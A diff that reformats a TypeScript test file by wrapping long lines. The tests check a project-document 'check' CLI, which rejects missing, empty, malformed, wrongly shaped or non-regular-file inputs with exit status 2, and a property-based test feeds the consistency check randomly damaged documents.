-    expect(result.stdout.trim().split("\n")).toEqual([expect.stringMatching(/^zindex \$\.widgetMap\.AUDIO_WIDGET_SOAD2tWS0\.zIndex \[AUDIO_WIDGET_SOAD2tWS0\]: /)]);
+    expect(result.stdout.trim().split("\n")).toEqual([
+      expect.stringMatching(/^zindex \$\.widgetMap\.AUDIO_WIDGET_SOAD2tWS0\.zIndex \[AUDIO_WIDGET_SOAD2tWS0\]: /),
+    ]);
   });
 
   it.each([
     ["a missing file", join(dir, "absent.json"), /no such file/],
     ["an empty file", file("empty.json", ""), /is empty/],
     ["malformed JSON", file("bad.json", '{"blockCode": '), /not well-formed JSON/],
-    ["a script holding no document", file("other.js", "console.log(1);\n"), /neither a JSON document nor a start-up script/],
+    [
+      "a script holding no document",
+      file("other.js", "console.log(1);\n"),
+      /neither a JSON document nor a start-up script/,
+    ],
     ["a JSON array", file("array.json", "[]"), /not a project document: \$: /],
-    ["a document of the wrong shape", file("shape.json", JSON.stringify({ ...fresh(), blockJsonMap: "none" })), /not a project document: \$\.blockJsonMap: /],
+    [
+      "a document of the wrong shape",
+      file("shape.json", JSON.stringify({ ...fresh(), blockJsonMap: "none" })),
+      /not a project document: \$\.blockJsonMap: /,
+    ],
     ["a folder", dir, /it is a folder, not a regular file/],
     ["a device", "/dev/null", /it is a device, not a regular file/],
   ])("refuses %s in one line, with exit status 2", (_, path, message) => {
@@ -292,9 +600,14 @@ describe("npm run check on what is not a file", () => {
     const fifo = join(mkdtempSync(join(tmpdir(), "quibo-check-fifo-")), "doc.json");
     execFileSync("mkfifo", [fifo]);
     // A command of its own, so that a read which blocks fails the test by the time-out instead of hanging it.
-    const result = spawnSync(process.execPath, ["--import", "tsx", "src/check/cli.ts", fifo], { encoding: "utf8", timeout: 20_000 });
+    const result = spawnSync(process.execPath, ["--import", "tsx", "src/check/cli.ts", fifo], {
+      encoding: "utf8",
+      timeout: 20_000,
+    });
     expect([result.status, result.stdout]).toEqual([2, ""]);
-    expect(result.stderr.trim().split("\n")).toEqual([`check: cannot read ${fifo}: it is a named pipe, not a regular file`]);
+    expect(result.stderr.trim().split("\n")).toEqual([
+      `check: cannot read ${fifo}: it is a named pipe, not a regular file`,
+    ]);
   }, 30_000);
 });
 
@@ -308,24 +621,34 @@ describe("the consistency check on arbitrary damage", () => {
   };
   collect(fresh(), []);
 
-  it("never throws, whatever member is replaced or removed", () => {
-    fc.assert(
-      fc.property(fc.array(fc.tuple(fc.nat(places.length - 1), fc.option(fc.jsonValue(), { nil: undefined })), { minLength: 1, maxLength: 4 }), (damage) => {
-        const doc = fresh();
-        for (const [place, value] of damage) {
-          const path = places[place]!;
-          if (path.length === 0) continue;
-          let parent: any = doc;
-          for (const key of path.slice(0, -1)) parent = parent?.[key];
-          if (typeof parent !== "object" || parent === null) continue;
-          const key = path[path.length - 1]!;
-          if (value === undefined) delete parent[key];
-          else parent[key] = value;
-        }
-        const { problems } = checkDocument(doc);
-        for (const p of problems) expect(typeof p.message).toBe("string");
-      }),
-      { numRuns: 300 },
-    );
-  }, HEAVY_TEST_MS);
+  it(
+    "never throws, whatever member is replaced or removed",
+    () => {
+      fc.assert(
+        fc.property(
+          fc.array(fc.tuple(fc.nat(places.length - 1), fc.option(fc.jsonValue(), { nil: undefined })), {
+            minLength: 1,
+            maxLength: 4,
+          }),
+          (damage) => {
+            const doc = fresh();
+            for (const [place, value] of damage) {
+              const path = places[place]!;
+              if (path.length === 0) continue;
+              let parent: any = doc;
+              for (const key of path.slice(0, -1)) parent = parent?.[key];
+              if (typeof parent !== "object" || parent === null) continue;
+              const key = path[path.length - 1]!;
+              if (value === undefined) delete parent[key];
+              else parent[key] = value;
+            }
+            const { problems } = checkDocument(doc);
+            for (const p of problems) expect(typeof p.message).toBe("string");
+          },
+        ),
+        { numRuns: 300 },
+      );
+    },
+    HEAVY_TEST_MS,
+  );
 });
